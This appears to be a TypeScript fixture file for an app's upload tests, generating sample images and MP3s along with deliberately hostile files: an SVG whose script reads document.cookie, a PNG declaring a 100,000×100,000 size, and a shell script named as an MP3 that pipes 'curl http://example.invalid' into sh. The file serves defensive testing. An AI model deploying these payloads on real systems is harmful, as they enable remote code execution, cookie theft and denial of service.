// Small files for the Studio's upload tests: pictures made with sharp, the seed's short MP3s, and
// the hostile ones (a script named .mp3, an SVG with a script, a PNG that declares a huge size).
import fs from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import zlib from 'node:zlib';
import sharp from 'sharp';
import type { TestServer } from '../helpers.js';

const seedAudio = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '../../seed/audio');

/** A short recording of the seed (two different ones for a replacement). */
export function seedMp3(which: 0 | 1 = 0): Buffer {
  const names = ['breathing_2_ar.mp3', 'family_2_en.mp3'];
  return fs.readFileSync(path.join(seedAudio, names[which]!));
}

/** A photo-like JPEG carrying EXIF (a copyright text to look for afterwards). */
export function jpegWithExif(width = 800, height = 600): Promise<Buffer> {
  return sharp({ create: { width, height, channels: 3, background: '#c84' } })
    .jpeg()
    .withExif({ IFD0: { Copyright: 'Secret Camera Owner', Artist: 'Secret Camera Owner' } })
    .toBuffer();
}

export function pngWithAlpha(side = 300): Promise<Buffer> {
  return sharp({
    create: {
      width: side,
      height: side,
      channels: 4,
      background: { r: 0, g: 90, b: 0, alpha: 0.5 },
    },
  })
    .png()
    .toBuffer();
}

function pngChunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(zlib.crc32(body));
  return Buffer.concat([length, body, crc]);
}

/** A valid PNG header that declares 100,000 × 100,000 pixels, with almost no data behind it. */
export function hugeDeclaredPng(): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(100_000, 0);
  header.writeUInt32BE(100_000, 4);
  header[8] = 8; // bit depth
  header[9] = 2; // RGB
  return Buffer.concat([
    Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]),
    pngChunk('IHDR', header),
    pngChunk('IDAT', zlib.deflateSync(Buffer.alloc(16))),
    pngChunk('IEND', Buffer.alloc(0)),
  ]);
}

export const SVG_WITH_SCRIPT = Buffer.from(
  '<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">' +
    '<script>alert(document.cookie)</script><rect width="10" height="10"/></svg>',
);

/** The start of an Ogg Vorbis file: a kind of recording iPhones do not play. */
export const OGG_START = Buffer.concat([
  Buffer.from('OggS'),
  Buffer.alloc(24),
  Buffer.from('\x01vorbis', 'latin1'),
  Buffer.alloc(64),
]);

export const SCRIPT_AS_MP3 = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');

export function form(
  file: Buffer | undefined,
  name: string,
  type: string,
  fields: Record<string, string> = {},
): FormData {
  const fd = new FormData();
  for (const [k, v] of Object.entries(fields)) fd.append(k, v);
  if (file) fd.append('file', new Blob([new Uint8Array(file)], { type }), name);
  return fd;
}

/** Every file the Studio's uploads may have left in the media folder. */
export function uploadedFiles(s: TestServer): string[] {
  const found: string[] = [];
  for (const top of ['pictures', 'recordings']) {
    const dir = path.join(s.settings.mediaDir, top);
    if (!fs.existsSync(dir)) continue;
    for (const entry of fs.readdirSync(dir, { recursive: true, withFileTypes: true })) {
      if (entry.isFile()) found.push(path.join(entry.parentPath, entry.name));
    }
  }
  return found;
}
